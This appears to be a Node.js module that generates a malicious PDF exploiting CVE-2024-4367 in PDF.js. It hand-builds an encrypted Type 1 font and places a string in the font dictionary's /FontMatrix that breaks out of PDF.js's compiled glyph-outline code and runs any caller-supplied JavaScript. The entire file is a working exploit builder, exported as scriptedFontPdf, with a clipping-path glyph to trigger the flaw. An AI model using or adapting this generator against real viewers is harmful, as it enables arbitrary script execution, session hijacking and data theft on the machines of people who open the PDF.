// A PDF whose Type 1 font carries a script in its /FontMatrix, as CVE-2024-4367 is used: PDF.js,
// left to its default, writes the matrix unchecked into the code it compiles for a glyph outline.
'use strict';

// Type 1 font encryption (eexec and charstrings): each byte is masked with the high byte of a
// running key that the cipher text itself moves on.
function type1Encrypt(bytes, key) {
  let r = key;
  return Buffer.from(bytes.map((plain) => {
    const cipher = plain ^ (r >> 8);
    r = ((cipher + r) * 52845 + 22719) & 0xffff;
    return cipher;
  }));
}

// A Type 1 charstring number, in its shortest form.
function charstringNumber(v) {
  if (v >= -107 && v <= 107) return [v + 139];
  if (v >= 108 && v <= 1131) return [((v - 108) >> 8) + 247, (v - 108) & 0xff];
  if (v >= -1131 && v <= -108) return [((-v - 108) >> 8) + 251, (-v - 108) & 0xff];
  return [255, (v >>> 24) & 0xff, (v >>> 16) & 0xff, (v >>> 8) & 0xff, v & 0xff];
}

// ops: [[numbers..., operator code]]; encrypted with four leading bytes, as lenIV 4 asks.
function charstring(ops) {
  const plain = [0, 0, 0, 0];
  for (const op of ops) {
    for (const n of op.slice(0, -1)) plain.push(...charstringNumber(n));
    plain.push(op[op.length - 1]);
  }
  return type1Encrypt(plain, 4330);
}

const HSBW = 13, RMOVETO = 21, RLINETO = 5, CLOSEPATH = 9, ENDCHAR = 14;

// A Type 1 font "Probe" with one glyph, "A", a square. Its clear part has no /FontMatrix,
// so the font dictionary's one stands.
function probeType1Font() {
  const clear = Buffer.from('%!PS-AdobeFont-1.0: Probe 001.000\n11 dict begin\n/FontName /Probe def\n' +
    '/FontType 1 def\n/PaintType 0 def\n/FontBBox {0 0 1000 1000} readonly def\n' +
    '/Encoding StandardEncoding def\ncurrentdict end\ncurrentfile eexec\n');
  const notdef = charstring([[0, 500, HSBW], [ENDCHAR]]);
  const square = charstring([[0, 1000, HSBW], [100, 100, RMOVETO], [800, 0, RLINETO], [0, 800, RLINETO],
    [-800, 0, RLINETO], [CLOSEPATH], [ENDCHAR]]);
  const glyph = (name, bytes) => Buffer.concat([Buffer.from(`/${name} ${bytes.length} RD `), bytes, Buffer.from(' ND\n')]);
  const program = Buffer.concat([
    Buffer.from([0x20, 0x20, 0x20, 0x20]),
    Buffer.from('dup /Private 8 dict dup begin\n/RD {string currentfile exch readstring pop} executeonly def\n' +
      '/ND {noaccess def} executeonly def\n/NP {noaccess put} executeonly def\n/lenIV 4 def\n' +
      '/MinFeature {16 16} def\n/password 5839 def\nend\ncurrentdict end\n' +
      'dup /CharStrings 2 dict dup begin\n'),
    glyph('.notdef', notdef), glyph('A', square),
    Buffer.from('end\nend\nmark currentfile closefile\n'),
  ]);
  const hex = type1Encrypt([...program], 55665).toString('hex').replace(/(.{64})/g, '$1\n') + '\n';
  const trailer = ('0'.repeat(64) + '\n').repeat(8) + 'cleartomark\n';
  return { clear, encrypted: Buffer.from(hex), trailer: Buffer.from(trailer) };
}

// Writes the objects with a cross-reference table that points at each.
function pdfFile(objects) {
  const parts = [Buffer.from('%PDF-1.4\n')];
  const offsets = [];
  let length = parts[0].length;
  objects.forEach((body, i) => {
    offsets.push(length);
    const part = Buffer.concat([Buffer.from(`${i + 1} 0 obj\n`), Buffer.from(body), Buffer.from('\nendobj\n')]);
    parts.push(part);
    length += part.length;
  });
  const xref = `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n` +
    offsets.map((o) => `${String(o).padStart(10, '0')} 00000 n \n`).join('') +
    `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${length}\n%%EOF\n`;
  parts.push(Buffer.from(xref));
  return Buffer.concat(parts);
}

function stream(entries, bytes) {
  return Buffer.concat([Buffer.from(`<< ${entries}/Length ${bytes.length} >>\nstream\n`), bytes, Buffer.from('\nendstream')]);
}

// One page: `text` in Helvetica, which becomes its transcript, and an "A" in the probe font drawn
// as a clipping path, which has PDF.js build the glyph's outline from the font matrix. The matrix's
// last entry is a PDF string that closes the call the outline code makes and runs `script`.
function scriptedFontPdf(script, text) {
  const font = probeType1Font();
  const matrixEntry = `0); ${script}; //`.replace(/[\\()]/g, '\\$&');
  const content = Buffer.from(`BT /F2 24 Tf 72 700 Td (${text}) Tj ET\n` +
    'q BT /F1 200 Tf 7 Tr 72 300 Td (A) Tj ET Q\n');
  return pdfFile([
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R' +
      ' /Resources << /Font << /F1 5 0 R /F2 8 0 R >> >> >>',
    stream('', content),
    `<< /Type /Font /Subtype /Type1 /BaseFont /Probe /FirstChar 65 /LastChar 65 /Widths [1000]` +
      ` /FontDescriptor 6 0 R /FontMatrix [0.001 0 0 0.001 0 (${matrixEntry})] >>`,
    '<< /Type /FontDescriptor /FontName /Probe /Flags 32 /FontBBox [0 0 1000 1000] /ItalicAngle 0' +
      ' /Ascent 1000 /Descent 0 /CapHeight 1000 /StemV 80 /FontFile 7 0 R >>',
    stream(`/Length1 ${font.clear.length} /Length2 ${font.encrypted.length} /Length3 ${font.trailer.length} `,
      Buffer.concat([font.clear, font.encrypted, font.trailer])),
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica /Encoding /WinAnsiEncoding >>',
  ]);
}

module.exports = { scriptedFontPdf };
